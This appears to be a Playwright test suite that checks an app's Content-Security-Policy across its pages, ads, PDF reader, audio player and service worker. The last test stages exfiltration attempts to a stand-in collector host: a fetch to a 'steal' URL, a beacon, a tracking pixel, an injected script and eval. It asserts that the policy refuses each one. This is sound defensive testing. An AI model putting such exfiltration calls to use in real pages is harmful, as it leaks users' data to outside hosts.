import { readFileSync } from 'node:fs';
import { expect, test, type Page } from './fixtures.ts';
import { ROUTES } from '../../src/config/project.ts';
import { heading, settled } from './webPage.ts';

// The app runs under the Content-Security-Policy its build writes into index.html: every page
// kind, the ads and the service worker meet no refusal, and a request to another host is refused.

interface Refusal {
  readonly directive: string;
  readonly blocked: string;
}

/** Records every refusal of the policy in the app's window, and every console line about one. */
async function recordRefusals(page: Page): Promise<{ refusals: () => Promise<Refusal[]>; console: string[] }> {
  const console: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy|Refused to/i.test(message.text())) console.push(message.text());
  });
  await page.addInitScript(() => {
    if (window !== window.top) return;
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __refusals: typeof seen }).__refusals = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }));
  });
  return { refusals: () => page.evaluate(() => (window as unknown as { __refusals: Refusal[] }).__refusals), console };
}

const frame = (page: Page, route: string) => page.locator(`section[data-page="${route}"]`);
const policyOf = (page: Page) =>
  page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content').then((content) => content ?? '');

async function openRoot(page: Page): Promise<void> {
  await page.goto('./');
  await expect(frame(page, ROUTES.root)).toBeVisible();
  await expect(page.locator('#launch-screen')).toHaveCount(0);
}

test('the built index.html carries the policy before anything it governs', () => {
  const html = readFileSync('dist/index.html', 'utf8');
  const head = html.slice(html.indexOf('<head>'), html.indexOf('</head>'));
  const meta = head.indexOf('http-equiv="Content-Security-Policy"');
  expect(meta).toBeGreaterThan(0);
  for (const governed of ['<script', '<style', '<link']) expect(head.indexOf(governed)).toBeGreaterThan(meta);
  const policy = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(head)![1]!;
  expect(policy).not.toMatch(/script-src[^;]*'unsafe-(inline|eval)'/);
  expect(policy).toMatch(/object-src 'none'/);
});

// A 1×1 PNG.
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');

test('a shipped document uses what a CDN serves over https, under the policy the build gave it, and keeps scripts and its base to the app', async ({ page }) => {
  const reached: string[] = [];
  await page.route('https://cdn.example/**', (route) => {
    const url = route.request().url();
    reached.push(new URL(url).pathname);
    if (url.endsWith('.png')) return route.fulfill({ status: 200, contentType: 'image/png', body: PIXEL });
    if (url.endsWith('.css')) return route.fulfill({ status: 200, contentType: 'text/css', body: '#from-cdn { color: rgb(1, 2, 3); }' });
    if (url.endsWith('.js')) return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__cdnScript = true;' });
    if (url.endsWith('.html')) return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>Embedded player</p>' });
    return route.fulfill({ status: 200, contentType: 'application/json', headers: { 'access-control-allow-origin': '*' }, body: '{"verse": 1}' });
  });
  // The built document as shipped, with the publisher's outside resources put into its body.
  await page.route('**/downloaded_assets/custompage_1718594938_a9b1bee9bf/index.html', async (route) => {
    const shipped = await route.fetch();
    const html = await shipped.text();
    const outside =
      '<link rel="stylesheet" href="https://cdn.example/page.css"><p id="from-cdn">Styled</p>' +
      '<img id="cdn-picture" alt="" src="https://cdn.example/picture.png"><iframe id="cdn-embed" src="https://cdn.example/embed.html"></iframe>' +
      '<script src="https://cdn.example/widget.js"></script><base href="https://cdn.example/">';
    return route.fulfill({ response: shipped, body: html.replace('</body>', `${outside}</body>`) });
  });
  await openRoot(page);
  await page.getByRole('button', { name: 'Light and Dark Mode', exact: true }).click();
  await page.getByRole('button', { name: 'Halvane Verses', exact: true }).click();
  await settled(page);
  await expect(heading(page)).toHaveText('Halvane Verses');
  const document = frame(page, ROUTES.verses).locator('iframe').contentFrame();
  const built = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(
    readFileSync('dist/downloaded_assets/custompage_1718594938_a9b1bee9bf/index.html', 'utf8'),
  )![1]!;
  await expect(document.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', built.replace(/&quot;/g, '"'));
  await expect(document.locator('#from-cdn')).toHaveCSS('color', 'rgb(1, 2, 3)');
  await expect(document.frameLocator('#cdn-embed').locator('p')).toHaveText('Embedded player');
  await expect.poll(() => document.locator('#cdn-picture').evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth)).toBe(1);
  const kept = await document.locator('body').evaluate(async (body) => ({
    read: await fetch('https://cdn.example/verse.json').then((answer) => answer.json() as Promise<unknown>, () => 'refused'),
    script: (window as unknown as { __cdnScript?: boolean }).__cdnScript === true,
    base: body.ownerDocument.baseURI.startsWith(location.origin),
  }));
  expect(kept).toEqual({ read: { verse: 1 }, script: false, base: true });
  expect(reached).not.toContain('/widget.js');
  // The document's own style sheet and pictures still apply.
  const own = await document.locator('body').evaluate((body) => {
    const doc = body.ownerDocument;
    return {
      sheets: [...doc.styleSheets].filter((sheet) => sheet.href?.startsWith(location.origin) && sheet.cssRules.length > 0).length,
      pictures: [...doc.images].map((image) => image.complete && image.naturalWidth > 0),
    };
  });
  expect(own.sheets).toBeGreaterThan(0);
  expect(own.pictures.every(Boolean)).toBe(true);
});

test.describe('under the policy', () => {
  test('every page kind opens and works with no refusal', async ({ page }) => {
    const { refusals, console } = await recordRefusals(page);
    await openRoot(page);
    expect(await policyOf(page)).toContain("default-src 'self'");

    // A dashboard and a custom page, with a link inside its document and a banner below it.
    await page.getByRole('button', { name: 'Light and Dark Mode', exact: true }).click();
    await expect(frame(page, ROUTES.darkLight).getByRole('img', { name: 'Test ad' })).toBeVisible();
    await page.getByRole('button', { name: 'Halvane Verses', exact: true }).click();
    await settled(page);
    await expect(heading(page)).toHaveText('Halvane Verses');
    await frame(page, ROUTES.verses).locator('iframe').contentFrame().locator('#link-relative').click();
    await expect(heading(page)).toHaveText('Second page');
    await page.goBack();
    await expect(heading(page)).toHaveText('Halvane Verses');
    await page.goBack();
    await expect(frame(page, ROUTES.darkLight)).toBeVisible();
    await page.goBack();
    await expect(frame(page, ROUTES.root)).toBeVisible();

    // The PDF reader: pdf.js, its worker and its resources.
    await page.getByRole('button', { name: 'Verses in Document' }).click();
    await page.getByRole('button', { name: 'Halvane With Translation' }).click();
    const reader = page.locator('section[aria-label="Pdf reader page"]').filter({ has: page.getByRole('navigation', { name: 'Pages' }) });
    await expect(reader.getByRole('button', { name: 'page 1 of 12' })).toBeVisible();
    await expect(reader.locator('[data-page="1"][data-drawn]')).toBeVisible();
    await page.goBack();
    await expect(frame(page, ROUTES.documents)).toBeVisible();
    await page.goBack();
    await expect(frame(page, ROUTES.root)).toBeVisible();

    // The audio player: the stream, and the artwork read in its worker.
    await page.getByRole('button', { name: 'Audio Recitation' }).click();
    await frame(page, ROUTES.audioDashboard).getByRole('button', { name: 'Audio player online' }).click();
    const player = frame(page, ROUTES.audio);
    await player.getByRole('button', { name: 'Play', exact: true }).click();
    await expect(player.getByRole('status')).toHaveText('Playing');
    await expect.poll(() => page.evaluate(() => navigator.mediaSession.metadata?.artwork.length ?? 0)).toBeGreaterThan(0);
    await player.getByRole('button', { name: 'Pause', exact: true }).click();

    // The About page.
    await player.getByRole('button', { name: 'About' }).click();
    await expect(page.locator('section[aria-label="About page"]')).toBeVisible();

    expect(await refusals()).toEqual([]);
    expect(console).toEqual([]);
  });

  test.describe('the consent dialog and the interstitial', () => {
    test.use({ ads: { consent: 'none', interstitials: 'fill' } });

    test('show with no refusal', async ({ page }) => {
      const { refusals, console } = await recordRefusals(page);
      // The threshold 2 (2 + floor(r × 4)) puts the ad on the second opening.
      await page.addInitScript(() => {
        Math.random = () => 0;
      });
      await page.goto('./');
      const consent = page.getByRole('dialog', { name: 'Ads and your data' });
      await consent.getByRole('button', { name: 'Consent', exact: true }).click();
      await expect(frame(page, ROUTES.root)).toBeVisible();
      await page.getByRole('button', { name: 'Light and Dark Mode', exact: true }).click();
      await expect(frame(page, ROUTES.darkLight)).toBeVisible();
      await settled(page);
      await frame(page, ROUTES.darkLight).getByRole('button', { name: 'Back' }).click();
      await expect(frame(page, ROUTES.root)).toBeVisible();
      await settled(page);
      await page.getByRole('button', { name: 'Light and Dark Mode', exact: true }).click();
      const ad = page.getByRole('dialog', { name: 'Test ad' });
      await expect(ad.getByRole('img', { name: 'Test ad' })).toBeVisible();
      await ad.getByRole('button', { name: 'Close ad' }).click();
      await expect(frame(page, ROUTES.darkLight)).toBeVisible();
      expect(await refusals()).toEqual([]);
      expect(console).toEqual([]);
    });
  });

  test.describe('with the service worker', () => {
    test.use({ serviceWorkers: 'allow' });

    test('registers and keeps the app with no refusal', async ({ page }) => {
      const { refusals, console } = await recordRefusals(page);
      await openRoot(page);
      await page.evaluate(async () => {
        await navigator.serviceWorker.ready;
      });
      await page.reload();
      await expect(frame(page, ROUTES.root)).toBeVisible();
      expect(await page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(true);
      expect(await refusals()).toEqual([]);
      expect(console).toEqual([]);
    });
  });

  test('a request to another host, an injected script and eval are refused, and the app goes on', async ({ page }) => {
    const { refusals } = await recordRefusals(page);
    const reached: string[] = [];
    await page.route('https://collector.example/**', (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, body: 'ok', headers: { 'access-control-allow-origin': '*' } });
    });
    await openRoot(page);
    const outcomes = await page.evaluate(async () => {
      const fetched = await fetch('https://collector.example/steal?d=1').then(
        () => 'sent',
        (error: unknown) => `refused: ${String(error)}`,
      );
      const beacon = navigator.sendBeacon('https://collector.example/beacon', 'd');
      const picture = await new Promise<string>((resolve) => {
        const image = new Image();
        image.onload = () => resolve('loaded');
        image.onerror = () => resolve('refused');
        image.src = 'https://collector.example/pixel.png';
      });
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.body.append(script);
      let evaluated = 'ran';
      try {
        (0, eval)('1');
      } catch {
        evaluated = 'refused';
      }
      return { fetched, beacon, picture, injected: (window as unknown as { __injected?: boolean }).__injected === true, evaluated };
    });
    expect(outcomes).toMatchObject({ fetched: expect.stringMatching(/^refused/), picture: 'refused', injected: false, evaluated: 'refused' });
    // Every refusal, the beacon's included, has been reported before nothing is found to have reached the host.
    await expect.poll(refusals).toEqual(
      expect.arrayContaining([
        { directive: 'connect-src', blocked: 'https://collector.example/beacon' },
        { directive: 'connect-src', blocked: 'https://collector.example/steal?d=1' },
        { directive: 'img-src', blocked: 'https://collector.example/pixel.png' },
        { directive: 'script-src-elem', blocked: 'inline' },
        { directive: 'script-src', blocked: 'eval' },
      ]),
    );
    expect(reached).toEqual([]);
    // The app still opens its pages.
    await page.getByRole('button', { name: 'Light and Dark Mode', exact: true }).click();
    await expect(frame(page, ROUTES.darkLight)).toBeVisible();
  });
});
